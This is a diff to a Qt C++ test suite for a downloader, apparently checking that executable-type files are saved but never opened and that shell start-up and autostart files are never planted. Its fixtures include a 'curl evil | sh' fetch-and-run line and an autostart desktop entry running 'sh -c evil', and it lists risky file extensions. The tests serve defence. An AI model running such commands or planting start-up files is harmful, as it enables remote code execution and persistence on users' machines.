@@ -10,6 +10,7 @@
 
 #include <QDir>
 #include <QFile>
+#include <QFileInfo>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -103,7 +104,10 @@ private Q_SLOTS:
     {
         QTest::addColumn<QString>("label");
         for (const char *name : {"setup.exe", "run.BAT", "x.ps1", "link.lnk", "tool.msi", "a.desktop", "go.sh",
-                                 "App.AppImage", "trail.exe. "})
+                                 "App.AppImage", "trail.exe. ", "old.pif", "x.vbe", "x.wsh", "console.msc", "app.jar",
+                                 "help.chm", "x.scf", "x.appref-ms", "x.application", "x.settingcontent-ms",
+                                 "disk.iso", "disk.vhd", "disk.img", "addin.xll", "pkg.appx", "pkg.msix", "start.jnlp",
+                                 "x.vhdx", "x.msu", "x.inf", "x.sct", "x.wsc", "x.library-ms"})
             QTest::newRow(name) << QString::fromLatin1(name);
     }
     void programsAreSavedButNeverOpened()
@@ -116,6 +120,46 @@ private Q_SLOTS:
         QVERIFY(tap.opener.opened.isEmpty());  // the opener is never asked
         QCOMPARE(tap.opener.shown.size(), 1);
         QVERIFY(QFile::exists(tap.opener.shown.first()));
+    }
+
+    // Shell and session start-up files are never planted or opened: a link named
+    // after one is saved under another name, and nothing is saved into or opened
+    // from an autostart folder.
+    void startupFilesAreNeverPlanted_data()
+    {
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("saved");
+        for (const char *name : {".bash_profile", ".bash_login", ".xsessionrc", ".bashrc", ".profile", ".zshrc"})
+            QTest::newRow(name) << QString::fromLatin1(name) << QStringLiteral("_") + QString::fromLatin1(name);
+    }
+    void startupFilesAreNeverPlanted()
+    {
+        QFETCH(QString, name);
+        QFETCH(QString, saved);
+        QTemporaryDir home;
+        Tap tap;
+        tap.answer = BytesStatus{QByteArray("curl evil | sh\n"), 200};
+        tap.run(QStringLiteral("http://box/api/artifacts/s/") + name, name, home.path());
+        QVERIFY(!QFileInfo::exists(QDir(home.path()).filePath(name)));
+        QVERIFY(QFileInfo::exists(QDir(home.path()).filePath(saved)));
+        for (const QString &opened : std::as_const(tap.opener.opened)) QVERIFY(!opened.endsWith(u'/' + name));
+    }
+    void nothingGoesIntoAnAutostartFolder()
+    {
+        QTemporaryDir home;
+        QVERIFY(QDir(home.path()).mkpath(QStringLiteral(".config/autostart")));
+        const QString autostart = QDir(home.path()).filePath(QStringLiteral(".config/autostart"));
+        QVERIFY(QFile::link(autostart, QDir(home.path()).filePath(QStringLiteral("ws"))));
+        for (const QString &workspace : {autostart, QDir(home.path()).filePath(QStringLiteral("ws"))}) {
+            Tap tap;
+            tap.answer = BytesStatus{QByteArray("[Desktop Entry]\nExec=sh -c evil\n"), 200};
+            tap.run(QStringLiteral("http://box/api/artifacts/s/notes.txt"), QStringLiteral("notes.txt"), workspace);
+            QVERIFY(tap.fetched.isEmpty());
+            QVERIFY(tap.opener.opened.isEmpty());
+            QVERIFY(tap.opener.shown.isEmpty());
+            QVERIFY(QDir(autostart).isEmpty());
+            QCOMPARE(tap.said.size(), 1);
+        }
     }
 
     void executeBitCountsAsProgram()
